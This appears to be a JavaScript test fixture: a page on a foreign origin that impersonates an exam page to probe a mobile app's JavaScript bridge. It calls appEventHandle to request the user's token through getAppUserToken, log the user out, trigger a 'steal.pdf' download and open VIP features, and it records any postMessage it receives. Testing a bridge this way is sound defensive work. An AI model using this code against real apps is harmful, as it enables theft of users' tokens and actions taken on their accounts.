// A page on another origin that pretends to be an exam page: it asks the app for everything and
// shows whatever reaches it.
(function () {
  'use strict';
  var got = [];
  function show() {
    var el = document.getElementById('received');
    el.textContent = got.length === 0 ? '（无）' : got.join('\n');
  }
  // Takes messages from any origin and notes which one, so whatever the app lets through to this
  // page becomes visible.
  window.addEventListener('message', function (e) {
    got.push(e.origin + ' ' + JSON.stringify(e.data));
    show();
  });
  window.standinAnswer = function (text) {
    got.push('answer ' + text);
    show();
  };
  function call(name, args) {
    window.appEventHandle(name, JSON.stringify(args));
  }
  function ready() {
    // Storage belongs to this page's own origin, so login items written for another origin do not
    // appear here.
    document.getElementById('users').textContent = localStorage.getItem('users') || '（无）';
    show();
    document.getElementById('attack').addEventListener('click', function () {
      // Two calls name standinAnswer as callback, so an answer to either would be listed under
      // "received". The text set at the end says only that the calls were made, not that the app
      // acted on them.
      call('markFillInUserInfo', {});
      call('goHome', {});
      call('logout', { callback: 'standinAnswer' });
      call('getAppUserToken', { callback: 'standinAnswer' });
      call('download', { url: location.origin + '/files/steal.pdf', filename: 'steal.pdf' });
      call('openVIP', {});
      document.getElementById('sent').textContent = '已发送';
    });
  }
  if (document.readyState === 'loading') document.addEventListener('DOMContentLoaded', ready);
  else ready();
})();
